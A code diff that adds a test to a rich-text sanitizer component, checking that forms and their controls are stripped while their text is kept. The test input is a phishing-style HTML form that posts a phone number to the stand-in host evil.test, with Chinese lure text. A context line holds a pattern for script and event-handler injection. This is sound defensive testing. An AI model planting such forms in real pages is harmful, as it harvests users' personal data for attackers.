@@ -22,6 +22,21 @@ describe('GRichText', () => {
     expect(drawn).not.toMatch(/script|onerror|onclick|javascript:/)
   })
 
+  it('removes forms and their controls, keeping their texts', () => {
+    const wrapper = mount(GRichText, {
+      props: {
+        html:
+          '<form action="https://evil.test/collect" method="post"><p>填写地址</p>' +
+          '<input name="mobile"><textarea>备注</textarea><select><option>北京</option></select>' +
+          '<button formaction="https://evil.test/go">领取优惠</button></form>',
+      },
+    })
+    expect(wrapper.find('form, input, textarea, select, option, button').exists()).toBe(false)
+    expect(wrapper.html()).not.toContain('evil.test')
+    expect(wrapper.text()).toContain('填写地址')
+    expect(wrapper.text()).toContain('领取优惠')
+  })
+
   it('loads pictures lazily and previews them all from the tapped one', async () => {
     // nothing comes into view by itself
     vi.stubGlobal(
